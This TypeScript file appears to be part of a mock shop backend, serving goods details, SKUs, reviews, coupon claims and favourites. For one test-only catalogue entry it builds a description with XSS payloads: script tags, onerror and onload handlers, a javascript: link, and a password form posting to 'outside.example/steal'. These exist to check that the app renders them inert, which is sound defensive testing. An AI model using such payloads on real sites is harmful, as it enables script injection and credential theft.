// Goods detail, its coupons and reviews, the coupon claim and the favourite
// toggle. The detail of a catalogue series is drawn from its id, so every run
// serves the same specs, attributes and SKUs:
// - specs: 1 + id % 4; attributes: none (id % 3 = 0), three sizes (1), two flavours (2)
// - a SKU's stock is 0 when (7·spec + 3·attribute + id) % 5 = 0, and for every SKU when id % 11 = 4
// - a SKU's group is full when (spec + attribute + id) % 4 = 0
// - id % 5 = 0: the last spec's first SKU is off sale (status 0) at half price
// - reviews: none when id % 5 = 0, else 20 + id % 30, ratings 3, 2, 1 in turn,
//   after the reviews buyers wrote on their orders, newest first
// - stock and group places: less what orders hold (server/data/orders.ts `heldUnits`)
// The description of the markup sample (catalogue `MARKUP_SAMPLE_ID`, which only
// tests open) carries hostile markup, which the app must draw inert.
import { MARKUP_SAMPLE_ID, SELLERS, catalogue, dateTimeText, endAt, findGoods, pictureUrl, type CatalogueGoods } from '../data/catalogue'
import { SHOP_OWNERS, ownedBy, type StoredUserCoupon } from '../data/account'
import { heldUnits } from '../data/orders'
import type { State } from '../state'
import { service, web } from '../envelope'
import { resaleListing } from './resale'
import type { Route } from '../types'

const NOT_LOGGED_IN = () => service(null, 401, '请先登录')
const refuse = (msg: string) => service(null, 1, msg)

export { SHOP_OWNERS }

const SIZES = ['S', 'M', 'L']
const FLAVOURS = ['原味', '香辣']
const SPEC_NAMES = ['经典款', '升级款', '礼盒款', '旅行装']

const cents = (text: string): number => Math.round(Number(text.replace(/,/g, '')) * 100)

/** 129990 → "1,299.90". */
function money(c: number): string {
  const whole = String(Math.floor(c / 100)).replace(/\B(?=(\d{3})+$)/g, ',')
  return `${whole}.${String(c % 100).padStart(2, '0')}`
}

/** A catalogue picture picked by `n` (any number), for thumbs, avatars and logos. */
function pictureOf(n: number, origin: string): string {
  const all = catalogue()
  const start = (((n - all[0].id) % all.length) + all.length) % all.length
  for (let i = 0; i < all.length; i++) {
    const g = all[(start + i) % all.length]
    if (g.picture) return pictureUrl(g, origin)
  }
  return ''
}

function attributesOf(g: CatalogueGoods) {
  const names = g.id % 3 === 0 ? [] : g.id % 3 === 1 ? SIZES : FLAVOURS
  return names.map((name, i) => ({ goods_attribute_id: g.id * 10 + i + 1, name }))
}

function description(g: CatalogueGoods): string {
  const clean = [
    `<h3>${g.name}</h3>`,
    '<p>精选好物，产地直发。<b>七天无理由</b>，支持验货后签收。</p>',
    `<p><img src="/files/goods/${g.id === MARKUP_SAMPLE_ID ? catalogue()[0].id : g.id}.jpg" alt="细节图" width="600"></p>`,
    '<ul><li>规格齐全</li><li>正品保障</li></ul>',
    '<table><tr><th>产地</th><td>见包装</td></tr><tr><th>保质期</th><td>12个月</td></tr></table>',
    '<p><a href="/pages/index/hot">看看今日爆款</a> · <a href="https://outside.example/promo">站外活动</a></p>',
  ]
  if (g.id !== MARKUP_SAMPLE_ID) return clean.join('')
  return [
    ...clean,
    // hostile markup: none of it may run, load or take over the page
    '<script>window.__xss = "script"</script>',
    '<img src="x" onerror="window.__xss = \'img onerror\'">',
    '<a href="javascript:window.__xss=\'javascript link\'">点我领红包</a>',
    '<svg onload="window.__xss = \'svg onload\'"><circle r="4"></circle></svg>',
    '<style>body { display: none !important; }</style>',
    '<iframe src="https://outside.example/frame"></iframe>',
    '<form action="https://outside.example/steal"><input name="pw" placeholder="密码"><button>提交</button></form>',
    '<p style="position:fixed;inset:0;background:red" onclick="window.__xss=\'onclick\'">限时特惠</p>',
    '<img src="http://outside.example/track.gif" alt="">',
  ].join('')
}

/**
 * The goods detail of a catalogue series. `held` tells what orders hold of a
 * SKU (the goods detail route passes it; checkout counts it itself).
 */
export function goodsDetail(g: CatalogueGoods, origin: string, collected: boolean, held?: (skuId: number) => { stock: number; places: number }) {
  const seller = SELLERS.find((s) => s.id === g.sellerId) ?? SELLERS[0]
  const specCount = 1 + (g.id % 4)
  const attrs = attributesOf(g)
  const base = cents(g.price)
  const goods = Array.from({ length: specCount }, (_, si) => ({
    goods_id: g.id * 10 + si,
    goods_name: `${SPEC_NAMES[si]}`,
    thumb: pictureOf(g.id + si, origin),
    original_price: money(Math.round(cents(g.directPrice) * 1.5)),
  }))
  const allOut = g.id % 11 === 4
  const skus = goods.flatMap((spec, si) => (attrs.length ? attrs.map((a, ai) => [a.goods_attribute_id, ai + 1]) : [[0, 0]]).map(([attrId, ai]) => {
    const factor = 1 + 0.1 * si + 0.05 * Math.max(0, ai - 1)
    const offSale = g.id % 5 === 0 && si === specCount - 1 && ai <= 1
    const full = g.groupSize > 0 && (si + ai + g.id) % 4 === 0
    const id = g.id * 100 + si * 10 + ai
    const taken = held?.(id) ?? { stock: 0, places: 0 }
    const stock = allOut || (7 * si + 3 * ai + g.id) % 5 === 0 ? 0 : 20 + ((si * 13 + ai * 7 + g.id) % 80)
    return {
      id,
      goods_id: spec.goods_id,
      goods_attribute_id: attrId,
      status: offSale ? 0 : 1,
      price: money(Math.round(base * (offSale ? 0.5 : factor))),
      direct_price: money(Math.round(cents(g.directPrice) * factor)),
      cost_price: money(Math.round(cents(g.costPrice) * factor)),
      stock_count: Math.max(0, stock - taken.stock),
      buy_rule: g.groupSize,
      buy_count: full ? g.groupSize : Math.min(g.buyCount + taken.places, g.groupSize),
      is_join: 0,
    }
  }))
  const thumb = pictureUrl(g, origin)
  return {
    goods_series_id: g.id,
    series_name: g.name,
    thumb,
    images: [0, 1, 2].map((i) => ({ image: pictureOf(g.id + i, origin) })).filter((x) => x.image),
    content: description(g),
    seo: g.id % 2 === 0 ? { title: `${g.name} - 栗雀商城` } : null,
    buy_time: dateTimeText(endAt(g)),
    rebate_min: g.rebateMin,
    rebate_max: g.rebateMax,
    is_import: g.imported ? 1 : 0,
    place: g.imported && g.id % 2 === 0 ? '日本' : '',
    is_tax: g.imported ? 2 : 1,
    is_resell: g.resell,
    sale_count: g.saleCount,
    // bulk-buy goods: the B2B store's flag and minimum order quantity
    is_demand: g.demand,
    min_count: g.minCount,
    express_fee: g.id % 3 === 0 ? '0.00' : '8.00',
    spec_name: '规格',
    attribute_name: g.id % 3 === 1 ? '尺码' : '口味',
    is_collect: collected ? 1 : 0,
    seller_id: seller.id,
    seller: { title: seller.name, logo: pictureOf(seller.id, origin), goods_count: catalogue().filter((x) => x.sellerId === seller.id).length },
    user: g.resell ? { user_id: 3000 + (g.id % 7), avatar: pictureOf(g.id + 5, origin), nickname: `转卖用户${g.id % 7}` } : null,
    goods,
    attribute: attrs,
    goods_sku: skus,
    gr_5: g.name,
    gr_7: thumb,
  }
}

const RATINGS = [3, 2, 1]
const REVIEW_TEXTS = ['东西很好，包装完整，物流很快。', '还可以，和描述基本一致。', '一般般，有点小瑕疵。', '第二次回购了，值得推荐！']

function reviewsOf(g: CatalogueGoods, origin: string) {
  const n = g.id % 5 === 0 ? 0 : 20 + (g.id % 30)
  const day = Date.UTC(2026, 10, 30)
  return Array.from({ length: n }, (_, i) => ({
    user: { ava9: pictureOf(g.id + i, origin), n9: `买家${(i * 37 + g.id) % 1000}` },
    // older reviews first in the default order
    c_a9: dateTimeText(day - (n - i) * 3_600_000 * 7),
    app_s9: RATINGS[i % 3],
    cont9: `${REVIEW_TEXTS[i % REVIEW_TEXTS.length]}（第${i + 1}条）`,
    im9: i % 4 === 0 ? [pictureOf(g.id + i + 1, origin)] : [],
  }))
}

/** Reviews buyers wrote on their orders of the goods, newest first. */
function writtenReviews(state: State, goodsId: number) {
  return state.orders.list
    .flatMap((o) => o.reviews.map((r) => ({ o, r, line: o.detail.goods.find((l) => l.ogs_1 === r.o_g_i9) })))
    .filter(({ line }) => line?.ogs_4 === goodsId)
    .sort((a, b) => b.r.time - a.r.time)
    .map(({ o, r }) => {
      const buyer = state.users.get(o.userId)
      return {
        user: { ava9: buyer?.avatar ?? '', n9: buyer?.nickname ?? '' },
        c_a9: dateTimeText(r.time),
        app_s9: r.app_s9,
        cont9: r.cont9,
        im9: [...r.im9],
      }
    })
}

function whole(v: unknown, fallback: number, max = Number.MAX_SAFE_INTEGER): number {
  const n = Number(v)
  return Number.isInteger(n) && n >= 1 ? Math.min(n, max) : fallback
}

export const detailRoutes: Route[] = [
  {
    host: 'web',
    path: '/api/goods/detail',
    handle({ body, state, origin, userId }) {
      const g = findGoods(body.goods_series_id)
      const listing = g ? undefined : resaleListing(state, body.goods_series_id)
      if (listing) return web(listing)
      if (!g) return web(null, 1, '商品不存在或已下架')
      const collected = userId !== undefined && state.account.favourites.some((f) => f.userId === userId && f.goodsId === g.id)
      const now = Date.now()
      return web(goodsDetail(g, origin, collected, (sku) => heldUnits(state.orders, sku, now)))
    },
  },
  {
    host: 'svc',
    path: '/api/goods/cun',
    handle({ body, state }) {
      const size = whole(body.lmt_01, 10, 200)
      const found = state.account.goodsCoupons.filter((c) => String(c.goodsId) === String(body.se_01))
      // eslint-disable-next-line @typescript-eslint/no-unused-vars
      const list = found.slice(0, size).map(({ goodsId, sellerId, ...rest }) => rest)
      return service({ yh_2: found.length, list })
    },
  },
  {
    host: 'svc',
    path: '/api/user/addon',
    handle({ body, state, userId }) {
      if (userId === undefined) return NOT_LOGGED_IN()
      const coupon = state.account.goodsCoupons.find((c) => String(c.hyh_1) === String(body.gci_1 ?? ''))
      if (!coupon) return refuse('优惠券不存在')
      if (SHOP_OWNERS[coupon.sellerId] === userId) return refuse('不允许领取自己的优惠券')
      if (ownedBy(state.account.userCoupons, userId).some((c) => c.couponId === coupon.hyh_1)) return refuse('您已领取过该优惠券')
      if (coupon.hyh_8 && coupon.hyh_7 >= coupon.hyh_6) return refuse('优惠券已领完')
      coupon.hyh_7 += 1
      const held: StoredUserCoupon = {
        userId,
        aaa_1: state.account.nextId++,
        couponId: coupon.hyh_1,
        aaa_3: coupon.goodsId,
        aaa_5: coupon.hyh_3,
        aaa_6: coupon.hyh_4,
        aaa_7: coupon.hyh_5,
        aaa_8: coupon.hyh_9,
        aaa_9: coupon.hyh_10,
        used: 0,
      }
      state.account.userCoupons.push(held)
      return service(null)
    },
  },
  {
    host: 'svc',
    path: '/api/goods/app9',
    handle({ body, origin, state }) {
      const g = findGoods(body.g_s_i9)
      const samples = g ? reviewsOf(g, origin) : []
      // buyers' own reviews are the newest, and lead in either order
      const written = g ? writtenReviews(state, g.id) : []
      let found = [...written, ...(String(body.so9 ?? '0') === '1' ? [...samples].reverse() : samples)]
      const rating = String(body.app_s9 ?? '')
      if (rating) found = found.filter((r) => String(r.app_s9) === rating)
      const size = whole(body.l9, 20, 100)
      const page = whole(body.p9, 1)
      return service({
        list: found.slice((page - 1) * size, page * size),
        tot9: found.length,
        l_p9: Math.max(1, Math.ceil(found.length / size)),
      })
    },
  },
  {
    host: 'svc',
    path: '/api/user/goodsc',
    handle({ body, state, userId }) {
      if (userId === undefined) return NOT_LOGGED_IN()
      const g = findGoods(body.gds_0)
      if (!g) return refuse('商品不存在')
      const list = state.account.favourites
      const at = list.findIndex((f) => f.userId === userId && f.goodsId === g.id)
      if (String(body.stt_01) === '1') {
        if (at < 0) list.push({ userId, goodsId: g.id })
      } else if (at >= 0) {
        list.splice(at, 1)
      }
      return service(null)
    },
  },
]
